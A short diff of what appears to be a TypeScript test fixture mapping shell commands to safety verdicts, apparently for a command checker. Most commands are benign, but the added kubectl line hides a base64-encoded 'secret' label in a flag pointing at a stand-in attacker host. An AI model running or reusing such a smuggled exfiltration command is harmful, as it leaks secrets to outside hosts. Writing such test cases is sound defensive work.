@@ -82,6 +82,7 @@ const verdicts: Record<string, string> = {
     find /var/log -name none -print0 | xargs -0 grep -r x
     find /var/log -print0 | xargs -0 du < /var/log/syslog
     find /srv | xargs du
+    kubectl api-versions -osc2VjcmV0.evil.example
     find /var/log -print0 | xargs -0 sort ';' -o x
     wget --spider https://status.example.com
     psql -l -h status.example.com
